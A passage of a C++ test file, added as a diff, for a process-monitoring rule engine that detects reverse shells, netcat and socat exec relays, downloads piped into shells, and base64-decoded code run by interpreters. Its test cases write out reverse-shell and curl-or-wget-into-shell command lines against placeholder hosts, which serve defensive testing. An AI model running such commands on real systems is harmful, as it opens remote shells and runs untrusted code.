@@ -1,0 +1,704 @@
+// SPDX-License-Identifier: MIT
+// The process rule table on made-up processes in a made-up world: each rule
+// with the variants it must catch and the look-alikes it must leave alone.
+
+#include "ProcessRules.h"
+
+#include <QHash>
+#include <QSet>
+
+#include <gtest/gtest.h>
+
+#include <sys/socket.h>
+
+using namespace tarnwick;
+using namespace tarnwick::engine;
+
+namespace {
+
+const FolderFacts kRootFolder{true, 0755, 0, false};
+const FolderFacts kShm{true, 01777, 0, true};
+const FolderFacts kTmp{true, 01777, 0, false};
+const FolderFacts kUserFolder{true, 0755, 1000, false};
+
+StdioFacts tty(int pts = 0)
+{
+    StdioFacts f;
+    f.kind = StdioFacts::Kind::tty;
+    f.major = quint32(136 + pts / 256);
+    f.minor = quint32(pts % 256);
+    return f;
+}
+
+StdioFacts pipe(quint64 ino)
+{
+    StdioFacts f;
+    f.kind = StdioFacts::Kind::pipe;
+    f.ino = ino;
+    return f;
+}
+
+StdioFacts fifo(quint64 ino)
+{
+    StdioFacts f = pipe(ino);
+    f.kind = StdioFacts::Kind::fifo;
+    return f;
+}
+
+// A connected TCP socket; `peer` empty leaves the peer to the socket tables.
+StdioFacts sock(quint64 ino, const QString& peer = {}, quint16 port = 4444, int family = AF_INET)
+{
+    StdioFacts f;
+    f.kind = StdioFacts::Kind::socket;
+    f.ino = ino;
+    f.family = family;
+    f.sockType = SOCK_STREAM;
+    if (!peer.isEmpty()) {
+        f.peerKnown = true;
+        f.peerAddr = peer;
+        f.peerPort = port;
+    }
+    return f;
+}
+
+ProcessInfo proc(qint64 pid, const QString& exe, const QStringList& argv, const FolderFacts& folder = kRootFolder)
+{
+    ProcessInfo p;
+    p.pid = pid;
+    p.ppid = 1;
+    p.startTime = 1000 + quint64(pid);
+    p.exe = exe;
+    p.exeReadable = true;
+    p.exeId = FileId{1, quint64(pid) * 10};
+    p.exeFolder = folder;
+    p.comm = exe.mid(exe.lastIndexOf(QLatin1Char('/')) + 1).left(15);
+    p.argv = argv;
+    p.fds = {tty(), tty(), tty()};
+    return p;
+}
+
+// Everything the rules may ask, answered from plain tables.
+struct World {
+    QHash<quint64, InetPeer> sockets;        // socket inode -> peer in the socket tables
+    QHash<qint64, ExeRoles> roles;           // pid -> code roles of its executable
+    QHash<qint64, QString> copies;           // pid -> the file its executable copies
+    QHash<qint64, QSet<int>> trust;          // pid -> trust roles (ExeRole values)
+    QList<ProcessInfo> others;               // the processes around it
+    QHash<int, qint64> terminals;            // pts index -> pid of the master's holder
+    QHash<qint64, QString> links;            // pid -> the connection it holds
+    QHash<qint64, QSet<quint64>> pipesHeld;  // pid -> pipes among its descriptors
+    QHash<qint64, QList<ProcessInfo>> captured; // parent pid -> captured feeders
+    QHash<qint64, QHash<int, quint64>> fdPipes; // pid -> fd -> pipe inode
+    QHash<QString, FolderFacts> folders;     // folder -> facts (root 0755 otherwise)
+    QSet<QString> owned;                     // paths a package owns
+    QHash<qint64, ProcessInfo> memfdCreators;
+    QHash<QString, FileId> ids;              // path -> file id
+    QHash<FileId, DownloadMark> downloads;
+    std::optional<ProcessInfo> parent;
+    RuleTrigger trigger = RuleTrigger::exec;
+    std::optional<InetPeer> connection;
+
+    ProcessInfo& add(const ProcessInfo& p, ExeRoles r = 0)
+    {
+        if (r)
+            roles.insert(p.pid, r);
+        others << p;
+        return others.back();
+    }
+
+    RuleContext context() const
+    {
+        RuleContext ctx;
+        ctx.trigger = trigger;
+        ctx.connection = connection;
+        ctx.parent = parent;
+        ctx.inetPeer = [this](qint64, quint64 ino) -> std::optional<InetPeer> {
+            if (const auto it = sockets.constFind(ino); it != sockets.constEnd())
+                return *it;
+            return std::nullopt;
+        };
+        ctx.codeRoles = [this](const ProcessInfo& q) { return roles.value(q.pid); };
+        ctx.copyOf = [this](const ProcessInfo& q) { return copies.value(q.pid); };
+        ctx.hasRole = [this](const ProcessInfo& q, ExeRole r) { return trust.value(q.pid).contains(int(r)); };
+        ctx.stdinWriters = [this](const ProcessInfo& q) {
+            QList<LinkedProcess> out;
+            if (q.fds[0].kind == StdioFacts::Kind::tty) {
+                const int index = int((q.fds[0].major - 136) * 256 + q.fds[0].minor);
+                for (const ProcessInfo& o : others) {
+                    if (terminals.value(index) == o.pid)
+                        out << LinkedProcess{o, QStringLiteral("terminal")};
+                }
+                return out;
+            }
+            const QString ch = q.fds[0].channel();
+            for (const ProcessInfo& o : others) {
+                if (!ch.isEmpty() && o.pid != q.pid && (o.fds[1].channel() == ch || o.fds[2].channel() == ch))
+                    out << LinkedProcess{o, q.fds[0].kind == StdioFacts::Kind::pipe ? QStringLiteral("pipe") : QStringLiteral("FIFO")};
+            }
+            return out;
+        };
+        ctx.remoteLink = [this](const ProcessInfo& q) -> std::optional<InetPeer> {
+            if (links.contains(q.pid))
+                return InetPeer{links.value(q.pid), false};
+            return std::nullopt;
+        };
+        ctx.holdsPipe = [this](const ProcessInfo& h, quint64 ino) { return pipesHeld.value(h.pid).contains(ino); };
+        ctx.capturedFeeders = [this](const ProcessInfo& p) { return captured.value(p.pid); };
+        ctx.fdWriters = [this](const ProcessInfo& q, int fd) {
+            QList<LinkedProcess> out;
+            const quint64 ino = fdPipes.value(q.pid).value(fd);
+            for (const ProcessInfo& o : others) {
+                if (ino && o.fds[1].kind == StdioFacts::Kind::pipe && o.fds[1].ino == ino)
+                    out << LinkedProcess{o, QStringLiteral("pipe")};
+            }
+            return out;
+        };
+        ctx.packageOwns = [this](const QString& path) { return owned.contains(path); };
+        ctx.memfdCreator = [this](const ProcessInfo& q) -> std::optional<ProcessInfo> {
+            if (memfdCreators.contains(q.pid))
+                return memfdCreators.value(q.pid);
+            return std::nullopt;
+        };
+        ctx.downloaded = [this](const FileId& id) -> std::optional<DownloadMark> {
+            if (downloads.contains(id))
+                return downloads.value(id);
+            return std::nullopt;
+        };
+        ctx.folderOf = [this](const QString& dir) { return folders.value(dir, kRootFolder); };
+        ctx.fileIdOf = [this](const QString& path) { return ids.value(path); };
+        return ctx;
+    }
+};
+
+constexpr ExeRoles kShell = roleBit(ExeRole::shell);
+constexpr ExeRoles kInterp = roleBit(ExeRole::interpreter);
+constexpr ExeRoles kRelay = roleBit(ExeRole::relay);
+constexpr ExeRoles kDownloader = roleBit(ExeRole::downloader);
+constexpr ExeRoles kDecoder = roleBit(ExeRole::decoder);
+constexpr ExeRoles kBusybox = kShell | kRelay | kDownloader | kDecoder;
+
+struct RuleCase {
+    const char* name;
+    ProcessInfo p;
+    World world;
+    QStringList rules;   // expected rule ids, in table order
+    Severity severity;   // of the first
+};
+
+QList<RuleCase> ruleCases()
+{
+    QList<RuleCase> cases;
+    auto add = [&](const char* name, const ProcessInfo& p, const World& w, const QStringList& rules,
+                   Severity sev = Severity::info) { cases << RuleCase{name, p, w, rules, sev}; };
+    const QStringList none;
+
+    // --- driven over a socket -------------------------------------------
+    {
+        World w;
+        w.roles.insert(10, kShell);
+        w.sockets.insert(777, InetPeer{QStringLiteral("127.0.0.1:4444"), false});
+        ProcessInfo bash = proc(10, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("-i")});
+        bash.fds = {sock(777), sock(777), sock(777)};
+        add("shellOnTcpSocket", bash, w, {QStringLiteral("reverse-shell")}, Severity::critical);
+
+        // The kernel's record alone: the process has already gone from the
+        // socket tables.
+        World gone;
+        gone.roles.insert(10, kShell);
+        ProcessInfo shortLived = bash;
+        shortLived.fds = {sock(5, QStringLiteral("203.0.113.9")), sock(5, QStringLiteral("203.0.113.9")), tty()};
+        add("shellOnSocketFromTheKernelsRecord", shortLived, gone, {QStringLiteral("reverse-shell")}, Severity::critical);
+
+        // A copy of bash under any name is a shell by its content.
+        World copy = w;
+        copy.roles.insert(40, kShell);
+        ProcessInfo renamed = proc(40, QStringLiteral("/usr/local/sbin/updater"), {QStringLiteral("-bash")});
+        renamed.fds = bash.fds;
+        add("renamedShellOnTcp", renamed, copy, {QStringLiteral("reverse-shell")}, Severity::critical);
+
+        ProcessInfo cat = proc(41, QStringLiteral("/usr/bin/cat"), {QStringLiteral("cat")});
+        cat.fds = bash.fds;
+        add("otherProgramOnTcpIsHigh", cat, w, {QStringLiteral("driven-program")}, Severity::high);
+
+        World accepted = w;
+        accepted.sockets.insert(999, InetPeer{QStringLiteral("203.0.113.7:50000"), true});
+        ProcessInfo service = cat;
+        service.fds = {sock(999), sock(999), tty()};
+        add("serviceOnAcceptedConnection", service, accepted, none);
+        ProcessInfo bindShell = bash;
+        bindShell.fds = service.fds;
+        add("shellOnAcceptedConnectionIsABindShell", bindShell, accepted, {QStringLiteral("reverse-shell")}, Severity::critical);
+
+        ProcessInfo unixSock = bash;
+        unixSock.fds = {sock(888, {}, 0, AF_UNIX), sock(888, {}, 0, AF_UNIX), tty()};
+        add("shellOnUnixSocketIsJournald", unixSock, w, none);
+        ProcessInfo split = bash;
+        split.fds[1] = sock(778);
+        add("stdinAndStdoutOnDifferentSockets", split, w, none);
+        ProcessInfo onlyOut = proc(11, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("x.py")});
+        onlyOut.fds[1] = sock(777);
+        add("onlyStdoutOnTcpIsNoReverseShell", onlyOut, w, none);
+
+        World stdio = w;
+        stdio.trigger = RuleTrigger::stdio;
+        add("dupOntoStdioIsCheckedAgain", bash, stdio, {QStringLiteral("reverse-shell")}, Severity::critical);
+    }
+
+    // --- shells fed through pipes, FIFOs and terminals --------------------
+    {
+        World w;
+        w.roles.insert(20, kShell);
+        ProcessInfo nc = proc(21, QStringLiteral("/usr/bin/nc.openbsd"), {QStringLiteral("nc"), QStringLiteral("203.0.113.9"), QStringLiteral("4444")});
+        nc.fds = {pipe(31), fifo(30), tty()};
+        w.add(nc, kRelay);
+        w.links.insert(21, QStringLiteral("203.0.113.9:4444"));
+        ProcessInfo sh = proc(20, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("-i")});
+        sh.fds = {fifo(30), pipe(31), pipe(31)};
+        add("interactiveShellFedByARelayThroughAFifo", sh, w, {QStringLiteral("interactive-channel")}, Severity::critical);
+
+        World later = w;
+        later.trigger = RuleTrigger::neighbor;
+        add("relayConnectingAfterTheShellStarted", sh, later, {QStringLiteral("interactive-channel")}, Severity::critical);
+
+        World offline = w;
+        offline.links.clear();
+        add("fifoFromAProgramWithoutAConnection", sh, offline, none);
+
+        ProcessInfo shc = sh;
+        shc.argv = {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("sort")};
+        add("shellRunningItsOwnCommandOnAFifo", shc, w, none);
+
+        // A pty relay that leaves its own standard streams alone.
+        World pty = w;
+        pty.others.clear();
+        ProcessInfo py = proc(22, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("-c"), QStringLiteral("import pty…")});
+        pty.add(py, kInterp);
+        pty.terminals.insert(7, 22);
+        pty.links.insert(22, QStringLiteral("203.0.113.9:443"));
+        ProcessInfo ptyShell = proc(23, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash")});
+        ptyShell.fds = {tty(7), tty(7), tty(7)};
+        pty.roles.insert(23, kShell);
+        add("shellOnAPtyHeldByAConnectedInterpreter", ptyShell, pty, {QStringLiteral("interactive-channel")}, Severity::critical);
+
+        // An SSH login: the master's holder is a login service.
+        World ssh = pty;
+        ssh.trust.insert(22, {int(ExeRole::loginService)});
+        add("sshLoginShell", ptyShell, ssh, none);
+
+        // A download piped into a shell is the download rule's.
+        World dl;
+        ProcessInfo curl = proc(24, QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl"), QStringLiteral("-s"), QStringLiteral("http://x")});
+        curl.fds = {tty(), pipe(40), tty()};
+        dl.add(curl, kDownloader);
+        dl.links.insert(24, QStringLiteral("203.0.113.5:80"));
+        ProcessInfo fed = proc(25, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
+        fed.fds = {pipe(40), tty(), tty()};
+        add("downloadPipedIntoAShell", fed, dl, {QStringLiteral("piped-download")}, Severity::high);
+
+        World dec;
+        ProcessInfo b64 = proc(26, QStringLiteral("/usr/bin/base64"), {QStringLiteral("base64"), QStringLiteral("-d")});
+        b64.fds = {pipe(41), pipe(42), tty()};
+        dec.add(b64, kDecoder);
+        ProcessInfo decShell = fed;
+        decShell.fds[0] = pipe(42);
+        add("decoderPipedIntoAShellEvenAfterItExited", decShell, dec, {QStringLiteral("piped-payload")}, Severity::high);
+        World chain;
+        ProcessInfo b64b = b64;
+        b64b.fds = {pipe(41), pipe(43), tty()};
+        chain.add(b64b, kDecoder);
+        ProcessInfo gunzip = proc(27, QStringLiteral("/usr/bin/gzip"), {QStringLiteral("gunzip")});
+        gunzip.fds = {pipe(43), pipe(44), tty()};
+        chain.add(gunzip);
+        ProcessInfo chainShell = fed;
+        chainShell.fds[0] = pipe(44);
+        add("decoderThroughADecompressorIntoAShell", chainShell, chain, {QStringLiteral("piped-payload")}, Severity::high);
+        World hex;
+        ProcessInfo xxd = proc(28, QStringLiteral("/usr/bin/xxd"), {QStringLiteral("xxd"), QStringLiteral("-r"), QStringLiteral("-p")});
+        xxd.fds = {tty(), pipe(45), tty()};
+        hex.add(xxd, kDecoder);
+        ProcessInfo hexShell = fed;
+        hexShell.fds[0] = pipe(45);
+        add("hexDecoderIntoAShell", hexShell, hex, {QStringLiteral("piped-payload")}, Severity::high);
+        World encode;
+        ProcessInfo b64e = b64;
+        b64e.argv = {QStringLiteral("base64"), QStringLiteral("-w0")};
+        encode.add(b64e, kDecoder);
+        add("encoderIntoAShellIsHarmless", decShell, encode, none);
+    }
+
+    // --- relays -------------------------------------------------------------
+    {
+        World w;
+        w.roles.insert(17, kShell);
+        w.roles.insert(15, kRelay);
+        w.parent = proc(15, QStringLiteral("/usr/bin/socat"), {QStringLiteral("socat")});
+        add("shellUnderSocat", proc(17, QStringLiteral("/usr/bin/dash"), {QStringLiteral("/bin/sh")}), w,
+            {QStringLiteral("relay-shell")}, Severity::critical);
+        World bb = w;
+        bb.roles.insert(15, kBusybox);
+        bb.parent = proc(15, QStringLiteral("/usr/bin/busybox"), {QStringLiteral("nc"), QStringLiteral("-lp"), QStringLiteral("9")});
+        add("shellUnderBusyboxActingAsNc", proc(17, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")}), bb,
+            {QStringLiteral("relay-shell")}, Severity::critical);
+        World bbsh = bb;
+        bbsh.parent = proc(15, QStringLiteral("/usr/bin/busybox"), {QStringLiteral("busybox"), QStringLiteral("sh")});
+        add("shellUnderBusyboxShell", proc(17, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")}), bbsh, none);
+
+        World plain;
+        add("ncExec", proc(12, QStringLiteral("/usr/bin/nc.traditional"), {QStringLiteral("nc"), QStringLiteral("-e"), QStringLiteral("/bin/sh"), QStringLiteral("h"), QStringLiteral("1")}),
+            plain, {QStringLiteral("netcat-exec")}, Severity::high);
+        add("ncatExecCluster", proc(13, QStringLiteral("/usr/bin/ncat"), {QStringLiteral("ncat"), QStringLiteral("-nve"), QStringLiteral("/bin/sh"), QStringLiteral("h"), QStringLiteral("1")}),
+            plain, {QStringLiteral("netcat-exec")}, Severity::high);
+        add("ncListenOnly", proc(14, QStringLiteral("/usr/bin/nc"), {QStringLiteral("nc"), QStringLiteral("-lvnp"), QStringLiteral("4444")}), plain, none);
+        add("socatExec", proc(15, QStringLiteral("/usr/bin/socat"), {QStringLiteral("socat"), QStringLiteral("TCP:203.0.113.9:4444"), QStringLiteral("EXEC:/bin/sh,pty")}),
+            plain, {QStringLiteral("netcat-exec")}, Severity::high);
+        add("socatPlainRelay", proc(16, QStringLiteral("/usr/bin/socat"), {QStringLiteral("socat"), QStringLiteral("TCP-LISTEN:80"), QStringLiteral("TCP:10.0.0.1:80")}), plain, none);
+        World renamed;
+        renamed.roles.insert(18, kRelay);
+        add("renamedNcCopyWithExec", proc(18, QStringLiteral("/usr/local/bin/sync"), {QStringLiteral("sync"), QStringLiteral("-e"), QStringLiteral("/bin/sh")}),
+            renamed, {QStringLiteral("netcat-exec")}, Severity::high);
+    }
+
+    // --- connections made by shells ----------------------------------------
+    {
+        World w;
+        w.trigger = RuleTrigger::connect;
+        w.connection = InetPeer{QStringLiteral("203.0.113.9:4444"), false};
+        w.roles.insert(50, kShell);
+        add("shellOpensAConnection", proc(50, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("-c"), QStringLiteral("exec 5<>/dev/tcp/…")}),
+            w, {QStringLiteral("shell-connect")}, Severity::high);
+        World py = w;
+        py.roles.insert(51, kInterp);
+        add("interpreterConnectingIsNormal", proc(51, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("app.py")}), py, none);
+        World bb = w;
+        bb.roles.insert(52, kBusybox);
+        add("busyboxWgetConnecting", proc(52, QStringLiteral("/usr/bin/busybox"), {QStringLiteral("wget"), QStringLiteral("http://x")}), bb, none);
+        World exec = w;
+        exec.trigger = RuleTrigger::exec;
+        add("connectRuleOnlyOnConnections", proc(50, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash")}), exec, none);
+    }
+
+    // --- one-line programs running shell commands for a peer -----------------
+    {
+        World w;
+        ProcessInfo parent = proc(60, QStringLiteral("/usr/bin/python3.11"),
+                                  {QStringLiteral("python3"), QStringLiteral("-c"), QStringLiteral("import socket,subprocess…")});
+        w.roles.insert(60, kInterp);
+        w.roles.insert(61, kShell);
+        w.links.insert(60, QStringLiteral("203.0.113.9:4444"));
+        w.pipesHeld.insert(60, {70});
+        w.parent = parent;
+        ProcessInfo sh = proc(61, QStringLiteral("/usr/bin/dash"), {QStringLiteral("/bin/sh"), QStringLiteral("-c"), QStringLiteral("id")});
+        sh.ppid = 60;
+        sh.fds = {tty(), pipe(70), pipe(70)};
+        add("pythonCommandLoop", sh, w, {QStringLiteral("command-loop")}, Severity::critical);
+        World awk = w;
+        awk.parent = proc(60, QStringLiteral("/usr/bin/gawk"), {QStringLiteral("gawk"), QStringLiteral("BEGIN{s=\"/inet/tcp/0/h/4444\"…}")});
+        add("awkCommandLoop", sh, awk, {QStringLiteral("command-loop")}, Severity::critical);
+        World script = w;
+        script.parent = proc(60, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("/usr/bin/pip"), QStringLiteral("install")});
+        add("installedScriptRunningShells", sh, script, none);
+        World offline = w;
+        offline.links.clear();
+        add("oneLinerWithoutAConnection", sh, offline, none);
+        World unjoined = w;
+        unjoined.pipesHeld.clear();
+        add("oneLinerNotReadingTheShell", sh, unjoined, none);
+    }
+
+    // --- memory and deleted files -------------------------------------------
+    {
+        World w;
+        ProcessInfo memfd = proc(23, QStringLiteral("/memfd:x"), {QStringLiteral("x")});
+        memfd.memfd = true;
+        memfd.exeDeleted = true;
+        memfd.exeFolder = {};
+        add("memfd", memfd, w, {QStringLiteral("memfd-exec")}, Severity::critical);
+        ProcessInfo sealed = memfd;
+        sealed.memfdSealed = true;
+        World other = w;
+        other.memfdCreators.insert(23, proc(90, QStringLiteral("/tmp/dropper"), {}));
+        add("sealedMemfdByAnyProgram", sealed, other, {QStringLiteral("memfd-exec")}, Severity::critical);
+        World runtime = other;
+        runtime.trust.insert(90, {int(ExeRole::containerRuntime)});
+        add("sealedMemfdByAContainerRuntime", sealed, runtime, {QStringLiteral("memfd-runtime")}, Severity::low);
+        add("unsealedMemfdByAContainerRuntime", memfd, runtime, {QStringLiteral("memfd-exec")}, Severity::critical);
+
+        ProcessInfo deleted = proc(24, QStringLiteral("/home/u/implant"), {QStringLiteral("implant")});
+        deleted.exeDeleted = true;
+        add("deletedUserFile", deleted, w, {QStringLiteral("deleted-exe")}, Severity::critical);
+        ProcessInfo opt = proc(25, QStringLiteral("/opt/agent/bin/agent"), {QStringLiteral("agent")});
+        opt.exeDeleted = true;
+        add("selfDeletingProgramUnderOpt", opt, w, {QStringLiteral("deleted-exe")}, Severity::critical);
+        ProcessInfo upgraded = proc(26, QStringLiteral("/usr/sbin/sshd"), {QStringLiteral("sshd")});
+        upgraded.exeDeleted = true;
+        World pkg;
+        pkg.owned.insert(QStringLiteral("/usr/sbin/sshd"));
+        add("upgradedPackageDaemon", upgraded, pkg, none);
+        World recheck;
+        recheck.trigger = RuleTrigger::recheck;
+        add("deletedStillFoundOnRecheck", deleted, recheck, {QStringLiteral("deleted-exe")}, Severity::critical);
+    }
+
+    // --- where programs run from ------------------------------------------------
+    {
+        World w;
+        add("fromDevShm", proc(30, QStringLiteral("/dev/shm/p"), {QStringLiteral("p")}, kShm), w,
+            {QStringLiteral("shm-exec")}, Severity::critical);
+        add("fromTmp", proc(31, QStringLiteral("/tmp/x/payload"), {QStringLiteral("./payload")}, kTmp), w,
+            {QStringLiteral("writable-exec")}, Severity::high);
+        add("fromRunLock", proc(32, QStringLiteral("/run/lock/.x"), {QStringLiteral(".x")}, kTmp), w,
+            {QStringLiteral("writable-exec")}, Severity::high);
+        add("tmpLookalikeRootFolder", proc(33, QStringLiteral("/tmpfoo/p"), {QStringLiteral("p")}), w, none);
+        add("ownBuildInAHomeFolder", proc(34, QStringLiteral("/home/u/src/app/build/app"), {QStringLiteral("./app")}, kUserFolder), w, none);
+
+        World loader;
+        loader.roles.insert(35, roleBit(ExeRole::loader));
+        loader.folders.insert(QStringLiteral("/dev/shm"), kShm);
+        add("programGivenToTheLoader",
+            proc(35, QStringLiteral("/usr/lib/x86_64-linux-gnu/ld-linux-x86-64.so.2"),
+                 {QStringLiteral("/lib64/ld-linux-x86-64.so.2"), QStringLiteral("--library-path"), QStringLiteral("/x"), QStringLiteral("/dev/shm/x")}),
+            loader, {QStringLiteral("shm-exec")}, Severity::critical);
+
+        World script;
+        script.folders.insert(QStringLiteral("/dev/shm"), kShm);
+        ProcessInfo shebang = proc(36, QStringLiteral("/usr/bin/dash"), {QStringLiteral("/bin/sh"), QStringLiteral("/dev/shm/s.sh")});
+        shebang.script = QStringLiteral("/dev/shm/s.sh");
+        add("shebangScriptInSharedMemory", shebang, script, {QStringLiteral("shm-exec")}, Severity::critical);
+        World varTmp;
+        varTmp.folders.insert(QStringLiteral("/var/tmp"), kTmp);
+        add("shellHandedAScriptInATempFolder",
+            proc(37, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("/var/tmp/x.sh")}), varTmp,
+            {QStringLiteral("writable-exec")}, Severity::high);
+        World relScript;
+        relScript.folders.insert(QStringLiteral("/var/tmp"), kTmp);
+        ProcessInfo rel = proc(38, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("x.sh")});
+        rel.cwd = QStringLiteral("/var/tmp");
+        add("relativeScriptResolvedAgainstTheWorkingFolder", rel, relScript, {QStringLiteral("writable-exec")}, Severity::high);
+        World recheck;
+        recheck.trigger = RuleTrigger::recheck;
+        add("whereItStartedIsNotRecheckedLater", proc(39, QStringLiteral("/tmp/p"), {QStringLiteral("p")}, kTmp), recheck, none);
+    }
+
+    // --- renamed copies ---------------------------------------------------------
+    {
+        World w;
+        w.roles.insert(80, kShell);
+        w.copies.insert(80, QStringLiteral("/usr/bin/bash"));
+        add("renamedBashInAHomeFolder",
+            proc(80, QStringLiteral("/home/u/.local/share/updater"), {QStringLiteral("updater")}, kUserFolder), w,
+            {QStringLiteral("renamed-utility")}, Severity::high);
+        World venv;
+        venv.roles.insert(81, kInterp);
+        venv.copies.insert(81, QStringLiteral("/usr/bin/python3.11"));
+        add("venvCopyOfPythonKeepsItsName",
+            proc(81, QStringLiteral("/home/u/venv/bin/python3"), {QStringLiteral("python3")}, kUserFolder), venv, none);
+        World root = w;
+        add("copyInARootFolder", proc(80, QStringLiteral("/usr/local/bin/updater"), {QStringLiteral("updater")}), root, none);
+    }
+
+    // --- downloads and decoders ------------------------------------------------
+    {
+        auto shc = [](const QString& prog) {
+            return proc(70, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("-c"), prog});
+        };
+        World w;
+        add("base64DecodeIntoSh", shc(QStringLiteral("echo c2xlZXAgMQ== | base64 -d | sh")), w, {QStringLiteral("piped-payload")}, Severity::high);
+        add("base64LongOptionIntoBash", shc(QStringLiteral("base64 --decode < f | /bin/bash")), w, {QStringLiteral("piped-payload")}, Severity::high);
+        add("xxdReverseIntoSh", shc(QStringLiteral("printf 736c656570 | xxd -r -p | sh")), w, {QStringLiteral("piped-payload")}, Severity::high);
+        add("curlIntoBash", shc(QStringLiteral("curl -fsSL https://x.example/i.sh | sudo bash")), w, {QStringLiteral("piped-download")}, Severity::high);
+        add("wgetIntoSh", shc(QStringLiteral("wget -qO- http://x | sh")), w, {QStringLiteral("piped-download")}, Severity::high);
+        add("base64EncodeIsHarmless", shc(QStringLiteral("base64 file | sh")), w, none);
+        add("plainPipeIsHarmless", shc(QStringLiteral("echo hi | sh")), w, none);
+        add("curlToFileIsHarmless", shc(QStringLiteral("curl -o x https://x; sh x")), w, none);
+
+        // sh -c "$(curl …)": the parent read curl's output.
+        World sub;
+        sub.roles.insert(71, kShell);
+        sub.parent = proc(71, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash")});
+        sub.captured.insert(71, {proc(72, QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl"), QStringLiteral("-s"), QStringLiteral("http://x")})});
+        sub.roles.insert(72, kDownloader);
+        add("commandSubstitutionOfADownload", shc(QStringLiteral("id; uname -a")), sub, {QStringLiteral("substituted-payload")}, Severity::high);
+        World date = sub;
+        date.captured.insert(71, {proc(73, QStringLiteral("/usr/bin/date"), {QStringLiteral("date")})});
+        add("commandSubstitutionOfAnOrdinaryProgram", shc(QStringLiteral("echo x")), date, none);
+        // bash <(curl …)
+        World procSub;
+        ProcessInfo curl = proc(74, QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl"), QStringLiteral("http://x")});
+        curl.fds = {tty(), pipe(90), tty()};
+        procSub.add(curl, kDownloader);
+        procSub.fdPipes[75].insert(63, 90);
+        add("processSubstitutionOfADownload",
+            proc(75, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("/dev/fd/63")}), procSub,
+            {QStringLiteral("substituted-payload")}, Severity::high);
+
+        World inl;
+        auto interp = [](qint64 pid, const char* exe, QStringList argv) { return proc(pid, QLatin1String(exe), argv); };
+        add("pythonExecOfBase64",
+            interp(76, "/usr/bin/python3.11", {QStringLiteral("python3"), QStringLiteral("-c"),
+                                              QStringLiteral("import base64;exec(base64.b64decode('cHJpbnQoMSk='))")}),
+            inl, {QStringLiteral("inline-decode")}, Severity::high);
+        add("perlEvalOfBase64",
+            interp(77, "/usr/bin/perl", {QStringLiteral("perl"), QStringLiteral("-MMIME::Base64"), QStringLiteral("-e"),
+                                         QStringLiteral("eval(decode_base64('cHJpbnQgMQ=='))")}),
+            inl, {QStringLiteral("inline-decode")}, Severity::high);
+        add("phpEvalOfBase64",
+            interp(78, "/usr/bin/php8.2", {QStringLiteral("php"), QStringLiteral("-r"), QStringLiteral("eval(base64_decode('ZWNobyAxOw=='));")}),
+            inl, {QStringLiteral("inline-decode")}, Severity::high);
+        add("nodeEvalOfBase64",
+            interp(79, "/usr/bin/node", {QStringLiteral("node"), QStringLiteral("-e"),
+                                         QStringLiteral("eval(Buffer.from('Y29uc29sZS5sb2coMSk=','base64').toString())")}),
+            inl, {QStringLiteral("inline-decode")}, Severity::high);
+        add("pythonOneLinerWithoutDecoding",
+            interp(76, "/usr/bin/python3.11", {QStringLiteral("python3"), QStringLiteral("-c"), QStringLiteral("import json; print(json.dumps({}))")}),
+            inl, none);
+        add("pythonScriptFile", interp(76, "/usr/bin/python3.11", {QStringLiteral("python3"), QStringLiteral("exec_b64decode.py")}), inl, none);
+
+        World dl;
+        ProcessInfo fetched = proc(85, QStringLiteral("/home/u/tool"), {QStringLiteral("./tool")}, kUserFolder);
+        dl.downloads.insert(fetched.exeId, DownloadMark{QStringLiteral("curl"), 84, fetched.exe});
+        add("downloadedProgramRun", fetched, dl, {QStringLiteral("downloaded-exec")}, Severity::high);
+        World dlScript;
+        dlScript.folders.insert(QStringLiteral("/tmp"), kTmp);
+        dlScript.ids.insert(QStringLiteral("/tmp/x.sh"), FileId{9, 99});
+        dlScript.downloads.insert(FileId{9, 99}, DownloadMark{QStringLiteral("curl"), 84, QStringLiteral("/tmp/x.sh")});
+        add("downloadedScriptHandedToAShell",
+            proc(86, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("/tmp/x.sh")}), dlScript,
+            {QStringLiteral("writable-exec"), QStringLiteral("downloaded-exec")}, Severity::high);
+    }
+
+    // --- the dynamic loader's variables -------------------------------------------
+    {
+        World w;
+        w.folders.insert(QStringLiteral("/var/tmp"), kTmp);
+        w.folders.insert(QStringLiteral("/tmp"), kTmp);
+        w.folders.insert(QStringLiteral("/tmp/lib"), kTmp);
+        w.folders.insert(QStringLiteral("/home/u/build/lib"), kUserFolder);
+        ProcessInfo p = proc(90, QStringLiteral("/usr/bin/sleep"), {QStringLiteral("sleep"), QStringLiteral("5")});
+        ProcessInfo preload = p;
+        preload.ldPreload = QStringLiteral("/var/tmp/.libhook.so");
+        add("preloadFromATempFolder", preload, w, {QStringLiteral("ld-preload")}, Severity::high);
+        ProcessInfo fakeroot = p;
+        fakeroot.ldPreload = QStringLiteral("libfakeroot-sysv.so");
+        add("preloadFoundThroughTheSystemPath", fakeroot, w, none);
+        ProcessInfo jemalloc = p;
+        jemalloc.ldPreload = QStringLiteral("/usr/lib/x86_64-linux-gnu/libjemalloc.so.2");
+        add("preloadOfASystemLibrary", jemalloc, w, none);
+        ProcessInfo audit = p;
+        audit.ldAudit = QStringLiteral("/tmp/a.so");
